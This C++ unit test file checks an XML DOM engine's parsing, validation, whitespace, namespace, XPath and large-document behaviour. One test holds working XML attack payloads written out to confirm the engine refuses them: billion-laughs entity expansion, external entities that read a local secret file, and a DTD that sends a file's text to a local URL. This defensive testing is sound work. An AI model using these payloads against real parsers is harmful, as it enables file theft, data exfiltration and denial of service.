#include <gtest/gtest.h>
#include <sched.h>
#include <sys/resource.h>

#include <algorithm>
#include <cstring>
#include <filesystem>
#include <functional>
#include <thread>

#include "Collections/Fast/FastList_y.h"
#include "Platform/XMLEngine/XMLEngineCore.h"
#include "Support/EngineFixture.h"
#include "System/Utf_y.h"
#include "System/XYZ30_y.h"
#include "Text/Streams_y.h"
#include "XML/InMemoryInputStream_y.h"
#include "XML/XMLAddress_y.h"
#include "XML/XMLDOMAttributeWalk_y.h"
#include "XML/XMLDOMCheckOnly_y.h"
#include "XML/XMLDOMChildIndex_y.h"
#include "XML/XMLDOMHelper_y.h"

namespace {

const auto* const Env = ::testing::AddGlobalTestEnvironment(new XMLEngineEnvironment);

Ref<IXMLDOMDocument2> NewDoc(bool Resolve = false, bool Validate = false, bool Preserve = false) {
  Ref<IXMLDOMDocument2> D = XMLEngine()->CreateDocument(false);
  D->Set_async(false);
  D->Set_resolveExternals(Resolve);
  D->Set_validateOnParse(Validate);
  D->Set_preserveWhiteSpace(Preserve);
  D->setProperty(u"MultipleErrorMessages", true);
  return D;
}

bool LoadText(const Ref<IXMLDOMDocument2>& D, const std::string& Text, const String& URL) {
  return XMLEngine()->Load(D, New<CyMemoryInputStream>(Text.data(), Int64(Text.size())), TyXMLLoadPolicy{URL, u""});
}

Ref<IXMLDOMParseError2> Err(const Ref<IXMLDOMDocument2>& D) {
  return QueryOrRaise<IXMLDOMParseError2>(D->Get_parseError());
}

class XMLEngineTest : public TempFolderTest {
 protected:
  // A schema cache of one schema without a target namespace, written to
  // the folder as Name.
  Ref<IXMLDOMSchemaCollection2> CacheOf(const char* Name, const std::string& XSD) {
    Put(Name, XSD);
    Ref<IXMLDOMSchemaCollection2> S = XMLEngine()->CreateSchemaCache();
    S->add(u"", URL(Name));
    return S;
  }
};

// Runs Body on a thread registered as a runner's worker with a run started.
void OnWorker(const std::function<void(TyXYZ30ThreadID)>& Body) {
  std::thread([&] {
    const TyXYZ30ThreadID ID = CyXYZ30::Add();
    CyXYZ30::Start(ID);
    Body(ID);
    CyXYZ30::Remove(ID);
  }).join();
}

TEST_F(XMLEngineTest, InternalSubsetEntitiesAndDefaults) {
  Ref<IXMLDOMDocument2> D = NewDoc();
  ASSERT_TRUE(LoadText(D,
                       "<?xml version=\"1.0\"?>\n<!DOCTYPE r [<!ENTITY who \"world\"><!ATTLIST r v CDATA \"d\">]>\n"
                       "<r>hello &who;<!--c--><?pi data?><![CDATA[<x>]]></r>",
                       Put("a.xml", "")));
  EXPECT_EQ(Err(D)->Get_errorCode(), 0);
  Ref<IXMLDOMElement> R = D->Get_documentElement();
  EXPECT_EQ(R->Get_text(), u"hello world<x>");
  EXPECT_EQ(DOMVariantToStr(R->getAttribute(u"v")), u"d");
  Ref<IXMLDOMNodeList> C = R->Get_childNodes();
  ASSERT_EQ(C->Get_length(), 4);
  EXPECT_EQ(C->Get_item(1)->Get_nodeType(), NODE_COMMENT);
  EXPECT_EQ(C->Get_item(2)->Get_nodeName(), u"pi");
  EXPECT_EQ(DOMVariantToStr(C->Get_item(2)->Get_nodeValue()), u"data");
  EXPECT_EQ(C->Get_item(3)->Get_nodeTypeString(), u"cdatasection");
  EXPECT_TRUE(Query<IXMLDOMText>(C->Get_item(0)));
  EXPECT_FALSE(Query<IXMLDOMElement>(C->Get_item(0)));
  // The engine's nodes are not the system's own trees.
  EXPECT_FALSE(Query<IXMLDOMNodeExtra>(R));
  // One handle per node.
  EXPECT_TRUE(R == D->Get_documentElement());
}

TEST_F(XMLEngineTest, ExternalDTDReadThroughFileSystemsAndValidated) {
  Put("g.dtd", "<!ELEMENT r (a)*><!ELEMENT a EMPTY><!ENTITY e 'ext'>");
  std::string Head = "<!DOCTYPE r SYSTEM \"g.dtd\">\n";
  Ref<IXMLDOMDocument2> D = NewDoc(true, true);
  EXPECT_TRUE(LoadText(D, Head + "<r><a/></r>", URL("ok.xml"))) << CharToUTF8Lenient(Err(D)->Get_reason());
  EXPECT_FALSE(LoadText(D, Head + "<r><a/>\n<b/></r>", URL("bad.xml")));
  EXPECT_EQ(Err(D)->Get_errorCode(), XML_E_VALIDATE);
  EXPECT_EQ(Err(D)->Get_line(), 2);
  EXPECT_NE(Err(D)->Get_reason().find(u"b"), String::npos);
  EXPECT_FALSE(D->Get_documentElement());
  // Without validation the same document loads; an entity of the external
  // subset is expanded.
  D = NewDoc(true, false);
  EXPECT_TRUE(LoadText(D, Head + "<r>&e;<b/></r>", URL("bad.xml")));
  EXPECT_EQ(D->Get_documentElement()->Get_text(), u"ext");
  // A missing external DTD fails a load that resolves externals.
  EXPECT_FALSE(LoadText(D, "<!DOCTYPE r SYSTEM \"missing.dtd\"><r/>", URL("m.xml")));
  EXPECT_EQ(Err(D)->Get_errorCode(), XML_E_RESOURCE);
  EXPECT_NE(Err(D)->Get_reason().find(u"missing.dtd"), String::npos);
  // Without resolving externals it is not read at all.
  D = NewDoc(false, false);
  EXPECT_TRUE(LoadText(D, "<!DOCTYPE r SYSTEM \"missing.dtd\"><r/>", URL("m.xml")));
  Put("t.txt", "external text");
  // nor is an external entity: it stays empty.
  ASSERT_TRUE(LoadText(D, "<!DOCTYPE r [<!ENTITY t SYSTEM \"t.txt\">]><r>[&t;]</r>", URL("m.xml")));
  EXPECT_EQ(D->Get_documentElement()->Get_text(), u"[]");
}

// A load validated by its DTD builds no white space where the DTD allows
// elements only: the validation's outcome stays (white space in an EMPTY
// element is still an error, in element content none), and so does the
// loaded tree: white space in mixed content or under xml:space="preserve"
// stays with preserveWhiteSpace, none without it.
TEST_F(XMLEngineTest, WhiteSpaceOfADTDValidatedLoad) {
  const std::string Head =
      "<!DOCTYPE r [<!ELEMENT r (a|e|m)*><!ELEMENT a (#PCDATA)><!ELEMENT e EMPTY><!ELEMENT m (#PCDATA|a)*>"
      "<!ATTLIST a xml:space (default|preserve) #IMPLIED>]>\n";
  struct {
    const char* Body;
    bool Preserve, Valid;
    int Children;  // of the root element, when valid
    const char16_t* Text;
  } Cases[] = {
      {"<r>\n  <a>x</a>\n  <a> </a>\n</r>", false, true, 2, u"x"},
      {"<r>\n  <a>x</a>\n  <a> </a>\n</r>", true, true, 5, u"\n  x\n   \n"},
      {"<r>\n  <m> <a>y</a> </m>\n</r>", true, true, 3, u"\n   y \n"},
      {"<r><a xml:space='preserve'>  </a></r>", false, true, 1, u"  "},
      {"<r>\n  <e> </e>\n</r>", false, false, 0, u""},
  };
  for (const auto& C : Cases) {
    SCOPED_TRACE(C.Body);
    Ref<IXMLDOMDocument2> D = NewDoc(false, true, C.Preserve);
    EXPECT_EQ(LoadText(D, Head + C.Body, URL("w.xml")), C.Valid) << CharToUTF8Lenient(Err(D)->Get_reason());
    if (!C.Valid) {
      EXPECT_EQ(Err(D)->Get_errorCode(), XML_E_VALIDATE);
      continue;
    }
    EXPECT_EQ(D->Get_documentElement()->Get_childNodes()->Get_length(), C.Children);
    EXPECT_EQ(D->Get_documentElement()->Get_text(), String(C.Text));
  }
}

TEST_F(XMLEngineTest, HostileInputsRefused) {
  std::string Secret = "top secret";
  String SecretURL = Put("secret.txt", Secret);
  struct TyCase {
    const char* Name;
    std::string Text;
    String BaseURL;
    const char16_t* ReasonPart;
  };
  std::string Laughs = "<!DOCTYPE l [<!ENTITY a \"aaaaaaaaaa\">";
  char Prev = 'a';
  for (char C = 'b'; C <= 'k'; ++C, ++Prev) {
    Laughs += std::string("<!ENTITY ") + C + " \"";
    for (int I = 0; I < 10; ++I) Laughs += std::string("&") + Prev + ";";
    Laughs += "\">";
  }
  Laughs += "]><l>&k;</l>";
  std::string SecretU8 = CharToUTF8Lenient(SecretURL);
  // A DTD that builds a server's URL from the text of a local file.
  const String BuildingDTD = Put(
      "build.dtd", "<!ENTITY % file SYSTEM \"" + CharToUTF8Lenient(Put("token.txt", "token42")) +
                       "\"><!ENTITY % eval \"<!ENTITY &#x25; send SYSTEM 'http://127.0.0.1:9/?%file;'>\">%eval;%send;");
  // One 50 KB default copied into 2,000 elements: 100 MB of attribute text.
  const auto Defaults = [](int Elements) {
    std::string D = "<!DOCTYPE r [<!ENTITY big \"" + std::string(50000, 'x') + "\"><!ATTLIST e a CDATA \"&big;\">]><r>";
    for (int I = 0; I < Elements; ++I) D += "<e/>";
    return D + "</r>";
  };
  const TyCase Cases[] = {
      {"billion laughs", Laughs, URL("l.xml"), u"ntit"},
      {"local entity from a server document", "<!DOCTYPE r [<!ENTITY s SYSTEM \"" + SecretU8 + "\">]><r>&s;</r>",
       u"http://server.example/r.xml", u"refused"},
      {"local DTD from a server document", "<!DOCTYPE r SYSTEM \"" + SecretU8 + "\"><r/>",
       u"http://server.example/r.xml", u"refused"},
      {"DTD of another server", "<!DOCTYPE r SYSTEM \"http://other.example/x.dtd\"><r/>",
       u"http://server.example/r.xml", u"refused"},
      {"long default in every element", Defaults(2000), URL("d.xml"), u"defaults its DTD adds"},
      {"URL built from a file's text", "<!DOCTYPE r SYSTEM \"" + CharToUTF8Lenient(BuildingDTD) + "\"><r/>",
       URL("b.xml"), u"declared inside the text"},
      {"local entity from a document without a URL", "<!DOCTYPE r [<!ENTITY s SYSTEM \"" + SecretU8 + "\">]><r>&s;</r>",
       u"", u"refused"},
      {"DTD on an unreachable host", "<!DOCTYPE r SYSTEM \"http://unreachable.invalid/x.dtd\"><r/>", URL("u.xml"),
       u"unreachable.invalid"},
  };
  for (const TyCase& C : Cases) {
    SCOPED_TRACE(C.Name);
    Ref<IXMLDOMDocument2> D = NewDoc(true, false);
    EXPECT_FALSE(LoadText(D, C.Text, C.BaseURL));
    EXPECT_NE(Err(D)->Get_errorCode(), 0);
    EXPECT_NE(Err(D)->Get_reason().find(C.ReasonPart), String::npos) << CharToUTF8Lenient(Err(D)->Get_reason());
    EXPECT_FALSE(D->Get_documentElement());
  }
  // Fewer elements stay within the bound.
  Ref<IXMLDOMDocument2> D = NewDoc(true, false);
  EXPECT_TRUE(LoadText(D, Defaults(100), URL("d.xml")));
}

// A source that cannot be read answers false with a parse error: a file
// beyond the 256 MB resource bound (sparse, so it costs no disk) and a
// device.
TEST_F(XMLEngineTest, UnreadableSourcesFailTheLoad) {
  const std::string Huge = CharToUTF8Lenient(Put("huge.xml", "<r/>")).substr(7);
  std::filesystem::resize_file(Huge, (std::uintmax_t(256) << 20) + 1);
  for (const String& Source : {URL("huge.xml"), String(u"file:///dev/zero")}) {
    SCOPED_TRACE(CharToUTF8Lenient(Source));
    Ref<IXMLDOMDocument2> D = NewDoc(true);
    EXPECT_FALSE(D->load(Source));
    EXPECT_NE(Err(D)->Get_errorCode(), 0);
    EXPECT_FALSE(D->Get_documentElement());
  }
  // At the bound the file is read.
  std::filesystem::resize_file(Huge, std::uintmax_t(256) << 20);
  Ref<IXMLDOMDocument2> D = NewDoc(true);
  D->load(URL("huge.xml"));
  EXPECT_EQ(CharToUTF8Lenient(Err(D)->Get_reason()).find("too large"), std::string::npos);
}

TEST_F(XMLEngineTest, ParseErrorsWithUTF16ColumnsAndAllErrors) {
  Ref<IXMLDOMDocument2> D = NewDoc();
  // "é" is one UTF-16 unit, U+1F600 two: the column is that of three
  // ASCII characters.
  EXPECT_FALSE(LoadText(D, "<r>\n<a>abc</b></r>", URL("e.xml")));
  Integer Ascii = Err(D)->Get_linepos();
  EXPECT_GT(Ascii, 3);
  EXPECT_FALSE(LoadText(D, "<r>\n<a>\xC3\xA9\xF0\x9F\x98\x80</b></r>", URL("e.xml")));
  Ref<IXMLDOMParseError2> E = Err(D);
  EXPECT_EQ(E->Get_line(), 2);
  EXPECT_EQ(E->Get_linepos(), Ascii);
  EXPECT_EQ(E->Get_url(), URL("e.xml"));
  EXPECT_TRUE(E->Get_reason().ends_with(u"\r\n"));
  EXPECT_GE(E->Get_allErrors()->Get_length(), 1);
  EXPECT_EQ(E->Get_allErrors()->Get_item(0)->Get_line(), 2);
  // loadXML takes decoded text whatever its declaration says.
  EXPECT_TRUE(D->loadXML(u"<?xml version=\"1.0\" encoding=\"UTF-16\"?><r>\u00e9</r>"));
  EXPECT_EQ(D->Get_documentElement()->Get_text(), u"\u00e9");
  EXPECT_EQ(D->Get_xml(), u"<?xml version=\"1.0\"?>\r\n<r>\u00e9</r>\r\n");
}

// Bytes the stream holds from its position on, taken in place; a Read
// fails, so a load that copied them would show.
class TyHeldBytesStream : public CyObject, public virtual IyInMemoryInputStream {
 public:
  TyHeldBytesStream(std::string Bytes, size_t Where) : _Bytes(std::move(Bytes)), _Where(Where) {}
  Int64 Read(void*, Int64) override { throw EXMLEngineError(u"read instead of taken in place", XML_E_RESOURCE); }
  std::string_view RestInMemory() override { return std::string_view(_Bytes).substr(_Where); }

 private:
  std::string _Bytes;
  size_t _Where;
};

// A load of bytes held in memory has the outcome of a load of the same
// bytes read from a stream: the tree, or the error at its line and UTF-16
// column; an empty rest is an empty document. The bytes before the
// stream's position and after its end take no part.
TEST_F(XMLEngineTest, BytesHeldInMemoryLoadInPlaceAsIfRead) {
  const std::vector<std::string> Texts = {"<r><a>x</a></r>", "<r>\n<a>\xC3\xA9\xF0\x9F\x98\x80</b></r>", "",
                                          "<r>\n<a>abc</a>", "\xEF\xBB\xBF<?xml version=\"1.0\"?><r/>"};
  for (const std::string& Text : Texts) {
    Ref<IXMLDOMDocument2> Read = NewDoc(), Held = NewDoc();
    const bool ReadOK = LoadText(Read, Text, URL("m.xml"));
    const bool HeldOK =
        XMLEngine()->Load(Held, New<TyHeldBytesStream>("<x>" + Text, 3), TyXMLLoadPolicy{URL("m.xml"), u""});
    EXPECT_EQ(HeldOK, ReadOK) << Text;
    EXPECT_EQ(Err(Held)->Get_errorCode(), Err(Read)->Get_errorCode()) << Text;
    EXPECT_EQ(Err(Held)->Get_line(), Err(Read)->Get_line()) << Text;
    EXPECT_EQ(Err(Held)->Get_linepos(), Err(Read)->Get_linepos()) << Text;
    EXPECT_EQ(Err(Held)->Get_reason(), Err(Read)->Get_reason()) << Text;
    EXPECT_EQ(Held->Get_xml(), Read->Get_xml()) << Text;
  }
  // An empty view without an address is an empty document too.
  struct TyNoBytes : CyObject, virtual IyInMemoryInputStream {
    Int64 Read(void*, Int64) override { return 0; }
    std::string_view RestInMemory() override { return {}; }
  };
  Ref<IXMLDOMDocument2> Empty = NewDoc(), None = NewDoc();
  EXPECT_FALSE(LoadText(Empty, "", URL("m.xml")));
  EXPECT_FALSE(XMLEngine()->Load(None, New<TyNoBytes>(), TyXMLLoadPolicy{URL("m.xml"), u""}));
  EXPECT_EQ(Err(None)->Get_reason(), Err(Empty)->Get_reason());
}

// One text longer than the library's bound on a single read-ahead (10 MB)
// still loads, from a stream and from bytes held in memory: the bytes
// reach the parse whole, so the text is never refused as too large.
TEST_F(XMLEngineTest, ATextOfElevenMegabytesLoads) {
  std::string Text = "<r>";
  for (int I = 0; I < 11 * 1000 * 1000 / 50; ++I) Text += "0123456789012345678901234567890123456789012345678\n";
  Text += "</r>";
  Ref<IXMLDOMDocument2> Read = NewDoc(), Held = NewDoc();
  EXPECT_TRUE(LoadText(Read, Text, URL("big.xml"))) << CharToUTF8Lenient(Err(Read)->Get_reason());
  EXPECT_TRUE(XMLEngine()->Load(Held, New<TyHeldBytesStream>(Text, 0), TyXMLLoadPolicy{URL("big.xml"), u""}))
      << CharToUTF8Lenient(Err(Held)->Get_reason());
}

// A large document held in memory is parsed as it is read, never copied
// whole first: a copy of 8 MB would cost 2,048 fresh pages before the
// parse reads a byte (and a stopped run could not notice its stop during
// it). Long element names keep the tree small beside the bytes. The pages
// are not counted under the address sanitizer: its allocator holds freed
// blocks back, so every temporary block the parse makes (one for each long
// name it reads) is fresh memory there, more pages than a copy would fault.
#if defined(__SANITIZE_ADDRESS__)
#define TAVRIX_ENGINE_TEST_ASAN 1
#elif defined(__has_feature)
#if __has_feature(address_sanitizer)
#define TAVRIX_ENGINE_TEST_ASAN 1
#endif
#endif
TEST_F(XMLEngineTest, ALargeDocumentHeldInMemoryIsNotCopiedWhole) {
  const std::string Name(1000, 'n');
  std::string Text = "<r>\n";
  while (Text.size() < (size_t(8) << 20)) Text += "<" + Name + "/>\n";
  Text += "</r>";
  const Ref<IXMLDOMDocument2> D = NewDoc();
  const Ref<IyInMemoryInputStream> Held = New<TyHeldBytesStream>(Text, 0);
  rusage Before{}, After{};
  getrusage(RUSAGE_THREAD, &Before);
  EXPECT_TRUE(XMLEngine()->Load(D, Held, TyXMLLoadPolicy{URL("big.xml"), u""}));
  getrusage(RUSAGE_THREAD, &After);
#if !defined(TAVRIX_ENGINE_TEST_ASAN)
  EXPECT_LT(After.ru_minflt - Before.ru_minflt, long(Text.size() / 4096 / 2));
#endif
  EXPECT_EQ(D->Get_documentElement()->Get_childNodes()->Get_length(), Integer((Text.size() - 8) / (Name.size() + 4)));
}

// A large document has the outcome of a small one: its errors at their
// lines (also those the parse of a large document reads in a second
// pass), its text decoded from the declared encoding, a text longer than
// the library's look-ahead bound.
TEST_F(XMLEngineTest, ALargeDocumentLoadsAsASmallOne) {
  const auto Filler = [](size_t Lines) {
    std::string F;
    for (size_t I = 0; I < Lines; ++I) F += "<a>0123456789</a>\n";
    return F;
  };
  struct TyCase {
    const char* Name;
    std::string Head, Tail;
    bool Loads;
  };
  const std::vector<TyCase> Cases = {
      {"well-formed", "<r>\n", "<b>x</b>\n</r>", true},
      {"mismatched end tag", "<r>\n", "<b></c>\n</r>", false},
      {"undeclared prefix", "<r>\n", "<p:b/>\n</r>", false},
      {"unfinished", "<r>\n", "<b>", false},
      {"latin-1", "<?xml version=\"1.0\" encoding=\"ISO-8859-1\"?>\n<r>\n", "<b>\xE9</b>\n</r>", true},
      // One text node past the bound of a text read in pieces.
      {"text of 10.5 MB", "<r>\n", "<b>" + std::string(10500000, 'a') + "</b>\n</r>", true},
  };
  for (const TyCase& C : Cases) {
    SCOPED_TRACE(C.Name);
    Ref<IXMLDOMDocument2> Small = NewDoc(), Large = NewDoc();
    const std::string Lines = Filler(size_t(3) << 16);  // 196,608 lines, 3.4 MB
    const bool SmallOK = LoadText(Small, C.Head + C.Tail, URL("s.xml"));
    const bool LargeOK = XMLEngine()->Load(Large, New<TyHeldBytesStream>(C.Head + Lines + C.Tail, 0),
                                           TyXMLLoadPolicy{URL("s.xml"), u""});
    EXPECT_EQ(SmallOK, C.Loads);
    EXPECT_EQ(LargeOK, C.Loads);
    EXPECT_EQ(Err(Large)->Get_errorCode(), Err(Small)->Get_errorCode());
    EXPECT_EQ(Err(Large)->Get_line(), Err(Small)->Get_line() + (Err(Small)->Get_line() > 0 ? (3 << 16) : 0));
    // A reason that names a line names the one the filler moved it to.
    String Reason = Err(Small)->Get_reason();
    if (const size_t At = Reason.find(u" line 2"); At != String::npos) Reason.replace(At, 7, u" line 196610");
    EXPECT_EQ(Err(Large)->Get_reason(), Reason);
    if (C.Loads && SmallOK && LargeOK) {
      EXPECT_EQ(Large->Get_documentElement()->Get_lastChild()->Get_text(),
                Small->Get_documentElement()->Get_lastChild()->Get_text());
    }
  }
}

// Documents that are well-formed XML but not namespace well-formed fail the
// load with the engine's message and the position of the fault.
TEST_F(XMLEngineTest, NamespaceErrorsFailTheLoad) {
  struct TyCase {
    const char* Name;
    const char* Text;
    const char16_t* ReasonPart;
  };
  const TyCase Cases[] = {
      {"undeclared prefix", "<r>\n<p:a/></r>", u"p"},
      {"empty namespace of a prefix", "<r>\n<a xmlns:p=\"\"/></r>", u"xmlns:p"},
      {"rebound xml", "<r>\n<a xmlns:xml=\"urn:x\"/></r>", u"xml"},
      {"bound xmlns", "<r>\n<a xmlns:xmlns=\"urn:x\"/></r>", u"xmlns"},
      {"one expanded name twice", "<r xmlns:p=\"urn:a\" xmlns:q=\"urn:a\">\n<a p:b=\"1\" q:b=\"2\"/></r>", u"b"},
  };
  for (const TyCase& C : Cases) {
    SCOPED_TRACE(C.Name);
    Ref<IXMLDOMDocument2> D = NewDoc();
    EXPECT_FALSE(LoadText(D, C.Text, URL("n.xml")));
    EXPECT_NE(Err(D)->Get_errorCode(), 0);
    EXPECT_EQ(Err(D)->Get_line(), 2);
    EXPECT_GT(Err(D)->Get_linepos(), 0);
    EXPECT_NE(Err(D)->Get_reason().find(C.ReasonPart), String::npos) << CharToUTF8Lenient(Err(D)->Get_reason());
  }
  // The nesting limit in the user's words.
  std::string Deep;
  for (int I = 0; I < 300; ++I) Deep += "<a>";
  Ref<IXMLDOMDocument2> D = NewDoc();
  EXPECT_FALSE(LoadText(D, Deep, URL("d.xml")));
  const std::string Reason = CharToUTF8Lenient(Err(D)->Get_reason());
  EXPECT_NE(Reason.find("more than 256 levels"), std::string::npos) << Reason;
  EXPECT_EQ(Reason.find("XML_PARSE_HUGE"), std::string::npos) << Reason;
}

TEST_F(XMLEngineTest, WhiteSpaceModes) {
  std::string T = "<r>\n  <a> x </a>\n  <b xml:space=\"preserve\">\n  <c/></b></r>";
  Ref<IXMLDOMDocument2> D = NewDoc(false, false, false);
  ASSERT_TRUE(LoadText(D, T, u""));
  EXPECT_EQ(D->Get_documentElement()->Get_childNodes()->Get_length(), 2);
  EXPECT_EQ(D->selectSingleNode(u"/r/a")->Get_text(), u" x ");
  EXPECT_EQ(D->selectSingleNode(u"/r/b")->Get_childNodes()->Get_length(), 2);
  D = NewDoc(false, false, true);
  ASSERT_TRUE(LoadText(D, T, u""));
  EXPECT_EQ(D->Get_documentElement()->Get_childNodes()->Get_length(), 4);
}

// A blank text follows the nearest "preserve" or "default" above it; any
// other value passes the question on to the ancestors.
TEST_F(XMLEngineTest, WhiteSpaceScopesNest) {
  const std::string T =
      "<r xml:space=\"preserve\">\n <a>\n <b xml:space=\"default\">\n <c/></b>\n "
      "<d xml:space=\"other\">\n <e/></d></a></r>";
  Ref<IXMLDOMDocument2> D = NewDoc(false, false, false);
  ASSERT_TRUE(LoadText(D, T, u""));
  const std::pair<StringView, Integer> Cases[] = {{u"/r", 2}, {u"/r/a", 4}, {u"/r/a/b", 1}, {u"/r/a/d", 2}};
  for (const auto& [Path, Children] : Cases)
    EXPECT_EQ(D->selectSingleNode(Path)->Get_childNodes()->Get_length(), Children) << CharToUTF8Lenient(Path);
}

TEST_F(XMLEngineTest, NamespacesAndSelections) {
  Ref<IXMLDOMDocument2> D = NewDoc();
  ASSERT_TRUE(D->loadXML(u"<r xmlns=\"urn:d\" xmlns:p=\"urn:p\" a=\"1\"><p:x p:b=\"2\"/><y/></r>"));
  Ref<IXMLDOMElement> R = D->Get_documentElement();
  Ref<IXMLDOMNamedNodeMap> A = R->Get_attributes();
  ASSERT_EQ(A->Get_length(), 3);
  EXPECT_EQ(A->Get_item(0)->Get_nodeName(), u"xmlns");
  EXPECT_EQ(DOMVariantToStr(A->getNamedItem(u"xmlns:p")->Get_nodeValue()), u"urn:p");
  EXPECT_EQ(A->getNamedItem(u"xmlns:p")->Get_namespaceURI(), u"http://www.w3.org/2000/xmlns/");
  // Without prefixes bound, the default namespace is out of reach.
  EXPECT_EQ(D->selectNodes(u"/r/y")->Get_length(), 0);
  D->setProperty(u"SelectionNamespaces", String(u"xmlns:d='urn:d' xmlns:q=\"urn:p\""));
  Ref<IXMLDOMNode> X = D->selectSingleNode(u"/d:r/q:x");
  ASSERT_TRUE(X);
  EXPECT_EQ(X->Get_namespaceURI(), u"urn:p");
  EXPECT_EQ(X->Get_prefix(), u"p");
  EXPECT_EQ(X->Get_baseName(), u"x");
  EXPECT_EQ(X->selectSingleNode(u"@q:b")->Get_text(), u"2");
  EXPECT_EQ(R->selectNodes(u"d:*|q:*")->Get_length(), 2);
  EXPECT_THROW(D->setProperty(u"SelectionNamespaces", String(u"xmlns:d=urn")), EXMLEngineError);
  EXPECT_THROW(D->selectNodes(u"/d:r["), EXMLEngineError);
  EXPECT_THROW(D->selectNodes(u"count(/)"), EXMLEngineError);
  EXPECT_THROW(D->selectNodes(u"/zz:r"), EXMLEngineError);
  // A created element gets its namespace declared where it lands.
  Ref<IXMLDOMNode> N = D->createNode(Integer(NODE_ELEMENT), u"z:n", u"urn:z");
  R->appendChild(N);
  EXPECT_EQ(N->Get_xml(), u"<z:n xmlns:z=\"urn:z\"/>");
  EXPECT_EQ(D->selectNodes(u"/d:r/*")->Get_length(), 3);
}

// A selection's XPath error names the expression up to the byte where it
// failed, then "-->": the column is counted from there.
TEST_F(XMLEngineTest, AnXPathErrorMarksTheExpressionWhereItFailed) {
  Ref<IXMLDOMDocument2> D = NewDoc();
  ASSERT_TRUE(D->loadXML(u"<r><a b='1'/></r>"));
  const struct {
    const char16_t* XPath;
    const char16_t* UpToTheFault;
  } Cases[] = {
      {u"/r/a[@b=]/c", u"/r/a[@b="},
      {u"/r/a[1]]", u"/r/a[1]"},
      {u"/r/\u00e9\u00e9/(", u"/r/\u00e9\u00e9/"},
  };
  for (const auto& C : Cases) try {
      D->selectNodes(C.XPath);
      ADD_FAILURE() << CharToUTF8Lenient(C.XPath) << " selected";
    } catch (const EXMLEngineError& E) {
      const String M = E.Message();
      const size_t Marker = M.rfind(u"-->");
      ASSERT_NE(Marker, String::npos) << CharToUTF8Lenient(M);
      const size_t From = M.rfind(u"\n", Marker);
      ASSERT_NE(From, String::npos) << CharToUTF8Lenient(M);
      EXPECT_EQ(CharToUTF8Lenient(M.substr(From + 1, Marker - From - 1)), CharToUTF8Lenient(C.UpToTheFault))
          << CharToUTF8Lenient(M);
    }
}

// The element walk: document order below the node it starts from, depths,
// the names asked for by index, other names and namespaces told apart, a
// subtree left out on request, and children added on the way walked too.
TEST_F(XMLEngineTest, ElementWalk) {
  Ref<IXMLDOMDocument2> D = NewDoc();
  ASSERT_TRUE(
      D->loadXML(u"<r xmlns='urn:a' xmlns:o='urn:o'><a>text<b/><o:a><a/></o:a></a><skip><a/></skip>"
                 u"<c/><a/></r>"));
  const Ref<IXMLDOMNode> Root = D->Get_documentElement();
  const Ref<IyXMLDOMElementWalk> Walk = Query<IyXMLDOMElementWalk>(Root);
  ASSERT_TRUE(Walk);
  std::string Seen;
  Walk->WalkElements(u"urn:a", {u"a", u"skip"}, true, [&](size_t Index, Integer Depth, const Ref<IXMLDOMNode>& E) {
    const std::string Kind = Index == IyXMLDOMElementWalk::OtherNamespace ? "other"
                             : Index == IyXMLDOMElementWalk::UnlistedName ? "unlisted"
                                                                          : std::to_string(Index);
    Seen += CharToUTF8Lenient(E->Get_nodeName()) + ":" + Kind + "@" + std::to_string(Depth) + " ";
    if (E->Get_nodeName() == u"c") E->appendChild(D->createNode(Integer(NODE_ELEMENT), u"a", u"urn:a"));
    return E->Get_nodeName() != u"skip";
  });
  EXPECT_EQ(Seen, "a:0@1 b:unlisted@2 o:a:other@2 a:0@3 skip:1@1 c:unlisted@1 a:0@2 a:0@1 ");
  // Without AllElements only the names asked for come, and the walk from
  // an inner element stays inside it.
  Seen.clear();
  Query<IyXMLDOMElementWalk>(Root->Get_firstChild())
      ->WalkElements(u"urn:a", {u"a"}, false, [&](size_t, Integer Depth, const Ref<IXMLDOMNode>&) {
        Seen += std::to_string(Depth) + " ";
        return true;
      });
  EXPECT_EQ(Seen, "2 ");
}

// The walk with attributes: every element comes, handles only for the
// names asked for (unless all are asked), a prefixed attribute of the same
// local name is not the attribute, entity text is expanded, an empty value
// is there, and the values are those of the tree as it is (a value set
// during the first walk is read by the second).
TEST_F(XMLEngineTest, ElementWalkWithAttributes) {
  Ref<IXMLDOMDocument2> D = NewDoc();
  ASSERT_TRUE(
      D->loadXML(u"<r xmlns='urn:a' xmlns:o='urn:o'><a ns='x&amp;y' o:name='p'><b name=''/>"
                 u"<o:a ns='q'/></a><a name='n' ns='m'/></r>"));
  const Ref<IyXMLDOMAttributeWalk> Walk = Query<IyXMLDOMAttributeWalk>(D->Get_documentElement());
  ASSERT_TRUE(Walk);
  for (const bool All : {false, true}) {
    std::string Seen;
    Walk->WalkElementAttributes(
        u"urn:a", {u"a"}, All, {u"name", u"ns"},
        [&](size_t Index, Integer Depth, const Ref<IXMLDOMNode>& E, const String* const* Values) {
          Seen += (Index == 0 ? "a" : "-") + std::to_string(Depth) + (E ? "+" : "") + "(";
          for (int I = 0; I < 2; ++I) Seen += (Values[I] ? CharToUTF8Lenient(*Values[I]) : "nil") + (I ? ")" : ",");
          Seen += " ";
          if (E && E->Get_nodeName() == u"a" && Values[1] && *Values[1] == u"m")
            QueryOrRaise<IXMLDOMElement>(E)->setAttribute(u"name", String(u"changed"));
          return true;
        });
    EXPECT_EQ(Seen,
              All ? "a1+(nil,x&y) -2+(,nil) -2+(nil,q) a1+(changed,m) " : "a1+(nil,x&y) -2(,nil) -2(nil,q) a1+(n,m) ");
  }
}

TEST_F(XMLEngineTest, HandlesOutliveTheirTreeAndMoveBetweenDocuments) {
  Ref<IXMLDOMDocument2> A = NewDoc();
  Ref<IXMLDOMDocument2> B = NewDoc();
  ASSERT_TRUE(A->loadXML(u"<a><k x=\"1\">t</k><m/></a>"));
  ASSERT_TRUE(B->loadXML(u"<b/>"));
  Ref<IXMLDOMNode> K = A->selectSingleNode(u"/a/k");
  Ref<IXMLDOMNode> T = K->Get_firstChild();
  A->Get_documentElement()->removeChild(K);
  EXPECT_FALSE(K->Get_parentNode());
  EXPECT_EQ(A->Get_documentElement()->Get_xml(), u"<a><m/></a>");
  // Reloading the document keeps removed nodes valid.
  ASSERT_TRUE(A->loadXML(u"<c/>"));
  EXPECT_EQ(K->Get_xml(), u"<k x=\"1\">t</k>");
  B->Get_documentElement()->appendChild(K);
  A = nullptr;
  EXPECT_EQ(B->Get_xml(), u"<b><k x=\"1\">t</k></b>\r\n");
  EXPECT_TRUE(K->Get_ownerDocument() == B);
  EXPECT_TRUE(T->Get_parentNode() == K);
  // Attributes made in one document are placed in another.
  Ref<IXMLDOMDocument2> C = NewDoc();
